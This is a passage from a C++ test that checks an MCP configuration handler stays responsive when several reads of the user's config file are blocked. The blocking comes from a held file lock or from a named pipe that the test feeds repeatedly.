        if (row.wait == Wait::lock) {
            test::write_file(user_file(), R"({"mcpServers":{"a":{"command":"x"}}})");
            held = lock_mcp_file(user_file());
        } else {
            // Opening a pipe for reading blocks until somebody opens it for writing, which holds
            // up each command that reads the user's config.
            ASSERT_EQ(::mkfifo(user_file().c_str(), 0600), 0);
        }
        // More waiting calls than the harness has async threads.
        std::vector<std::shared_ptr<test::PendingCall>> waiting;
        for (int i = 0; i < 3; ++i)
            waiting.push_back(harness.start(row.command, row.args));

        // Another async command answers: one that needs neither a file nor the blocking pool,
        // which the waiting calls fill.
        Outcome other = harness.invoke("wsl_distros");
        EXPECT_TRUE(other.ok()) << other.error.value_or("");

        if (held)
            held.unlock();
        // The pipe has to be fed again and again, because the readers may come one after another.
        // In the lock rows the loop only waits for the answers.
        const bool ended = harness.pump_until([&] {
            if (row.wait == Wait::slow_file) {
                // Each reader blocked in its open gets the bytes (or the end) of one writer.
                const int fd = ::open(user_file().c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
                // With O_NONBLOCK the open fails while no reader has the pipe open. That is
                // expected here, and the next round tries again.
                if (fd >= 0) {
                    const std::string_view text = R"({"mcpServers":{}})";
                    // The 17 bytes fit into the pipe in one piece, so a short write would be an
                    // error. Closing the descriptor afterwards is what lets a reader reach the end
                    // of the file.
                    EXPECT_EQ(::write(fd, text.data(), text.size()), static_cast<ssize_t>(text.size()));
                    ::close(fd);
                }
            }
            for (const auto& call : waiting)
                if (!answered(call))
                    return false;
            return true;
        });
        EXPECT_TRUE(ended);
        // The results are not checked: what matters in this test is that the calls ended, and they
        // are collected before the next row reuses the path.
        for (const auto& call : waiting)
            harness.wait(call);
    }
}

}  // namespace
}  // namespace kavra::mcp
